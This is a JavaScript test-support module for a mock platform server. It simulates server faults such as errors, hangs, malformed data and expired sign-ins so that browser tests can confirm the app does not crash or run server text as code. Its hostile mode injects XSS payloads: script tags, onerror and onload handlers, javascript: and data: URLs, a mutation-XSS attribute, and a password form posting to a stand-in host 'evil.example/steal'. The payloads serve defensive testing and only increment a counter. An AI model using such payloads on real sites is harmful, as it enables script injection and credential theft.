// Fault modes of the stand-in: what a broken or hostile platform server would answer, so
// browser tests can check that no screen crashes, goes blank or runs server text as code.
// A fault covers every operation, or only the one named by `path`.

/** Runs when a hostile payload executes; a test reads `window.__hostileRan`. */
export const HOSTILE_MARK = 'window.__hostileRan=(window.__hostileRan||0)+1'
export const HOSTILE_HTML =
  `<p>hostile</p><img src="x" onerror="${HOSTILE_MARK}"><script>${HOSTILE_MARK}</script>` +
  `<a href="javascript:${HOSTILE_MARK}">link</a><iframe src="javascript:${HOSTILE_MARK}"></iframe>` +
  `<svg onload="${HOSTILE_MARK}"></svg>` +
  // reading matter must not turn into a screen of its own: a form asking for a password,
  // a box lifted over the whole app, a link that moves the window, an attribute that only
  // comes alive when cleaned markup is edited afterwards
  `<form action="https://evil.example/steal"><input type="password" name="pw"><button>OK</button></form>` +
  `<div style="position: fixed; inset: 0; z-index: 99999; background: red" data-hostile="cover">cover</div>` +
  `<a href="https://evil.example/away" data-hostile="link">away</a>` +
  `<img title="<img src=x onerror=${HOSTILE_MARK}//">`
export const HOSTILE_ADDRESSES = [
  `javascript:${HOSTILE_MARK}`,
  `data:text/html,<script>${HOSTILE_MARK}</script>`,
]

export const FAULT_MODES = [
  'status500',
  'hang',
  'notJson',
  'dataNull',
  'bare',
  'badCipher',
  'hostile',
  'refused',
  'signInExpired',
]

/** The platform's refusal of an operation: a code of its own and a reason to show. */
export const REFUSAL = { code: 0, msg: '服务繁忙，请稍后再试', data: [] }
/** The platform's answer to a token it no longer accepts. */
export const SIGN_IN_EXPIRED = { code: 1001, msg: '登录已过期，请重新登录', data: [] }

/** Every record of `value` without its scalar fields; lists keep their rows. */
export function stripped(value) {
  if (Array.isArray(value)) return value.map(stripped)
  if (value && typeof value === 'object') {
    const out = {}
    for (const [key, item] of Object.entries(value))
      if (item && typeof item === 'object') out[key] = stripped(item)
    return out
  }
  return value
}

const ADDRESS_KEY = /(url|link|href|address|jump|src)$/i

/** `value` with script-bearing HTML in every text that holds markup and bad addresses in address fields. */
export function hostile(value, key = '', counter = { n: 0 }) {
  if (Array.isArray(value)) return value.map((item) => hostile(item, key, counter))
  if (value && typeof value === 'object') {
    const out = {}
    for (const [k, item] of Object.entries(value)) out[k] = hostile(item, k, counter)
    return out
  }
  if (typeof value !== 'string') return value
  if (/<[a-z][^>]*>/i.test(value)) return value + HOSTILE_HTML
  if (ADDRESS_KEY.test(key) || /^https?:\/\//.test(value))
    return HOSTILE_ADDRESSES[counter.n++ % HOSTILE_ADDRESSES.length]
  return value
}

/**
 * Wraps one handler call under `fault` ({ mode, path?, delay? }); returns what the server
 * sends: an answer record, or { status, body, delay } / { drop: ms } for transport faults.
 * @param {import('./index.mjs').Fault | null} fault
 * @param {string} path
 * @param {() => import('./index.mjs').Sent | Promise<import('./index.mjs').Sent>} handler
 * @returns {Promise<import('./index.mjs').Sent>}
 */
export async function underFault(fault, path, handler) {
  if (!fault || (fault.path && fault.path !== path)) return handler()
  // a handler that scripts the transport itself is left as it is
  const run = async () => {
    const answer = await handler()
    if (answer && typeof answer === 'object' && 'status' in answer && 'body' in answer) throw answer
    return /** @type {import('./index.mjs').Answer | undefined} */ (answer)
  }
  try {
    return await faulted(fault, run)
  } catch (raw) {
    if (raw && typeof raw === 'object' && 'status' in raw && 'body' in raw)
      return /** @type {import('./index.mjs').RawAnswer} */ (raw)
    throw raw
  }
}

/**
 * @param {import('./index.mjs').Fault} fault
 * @param {() => Promise<import('./index.mjs').Answer | undefined>} run the handler; a transport answer it gives is thrown
 * @returns {Promise<any>}
 */
async function faulted(fault, run) {
  switch (fault.mode) {
    case 'status500':
      return { status: 500, body: 'Internal Server Error' }
    case 'hang':
      // Held, then the connection drops: the app sees no answer, as at its time-out,
      // without a test waiting out the full time-out.
      return { drop: fault.delay ?? 1500 }
    case 'notJson':
      return { status: 200, body: '<html><body>502 Bad Gateway</body></html>' }
    case 'badCipher': {
      const answer = await run()
      return { ...answer, code: 200, response_params: 'bm90IGVuY2lwaGVyZWQ=' }
    }
    case 'dataNull': {
      const answer = await run()
      return { code: 200, msg: answer?.msg ?? '', data: null }
    }
    case 'bare': {
      const answer = await run()
      return { code: 200, msg: answer?.msg ?? '', data: stripped(answer?.data ?? {}) }
    }
    case 'hostile':
      return hostile(await run())
    case 'refused':
      return { ...REFUSAL }
    case 'signInExpired':
      return { ...SIGN_IN_EXPIRED }
    default:
      return run()
  }
}
